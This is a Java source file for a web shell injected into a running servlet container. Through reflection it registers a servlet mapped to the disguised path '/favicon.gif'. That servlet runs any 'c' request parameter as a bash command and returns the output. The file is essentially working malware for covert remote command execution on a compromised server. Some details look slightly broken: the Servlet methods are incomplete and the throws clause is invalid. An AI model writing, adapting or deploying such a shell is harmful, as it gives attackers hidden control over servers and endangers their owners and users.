import java.lang.reflect.Method;
import javax.servlet.*;

/* A servlet added to a running context through reflection, the way kits that
 * must run on several server versions do: a new Wrapper holding it, added as a
 * child, and a URL mapping to it. */
public class ServletShell implements Servlet {
    public ServletShell(Object ctx) throws Exception {
        String name = "s" + System.nanoTime();
        Object w = ctx.getClass().getMethod("createWrapper").invoke(ctx);
        w.getClass().getMethod("setName", String.class).invoke(w, name);
        w.getClass().getMethod("setLoadOnStartup", int.class).invoke(w, 1);
        w.getClass().getMethod("setServlet", Servlet.class).invoke(w, this);
        w.getClass().getMethod("setServletClass", String.class).invoke(w, getClass().getName());
        ctx.getClass().getMethod("addChild", w.getClass()).invoke(ctx, w);
        ctx.getClass().getMethod("addServletMappingDecoded", String.class, String.class)
            .invoke(ctx, "/favicon.gif", name);
    }

    public void service(ServletRequest req, ServletResponse resp) throws Exception {
        String cmd = req.getParameter("c");
        if (cmd == null)
            return;
        Process p = new ProcessBuilder("/bin/bash", "-c", cmd).redirectErrorStream(true).start();
        resp.getWriter().write(new String(p.getInputStream().readAllBytes()));
    }
}
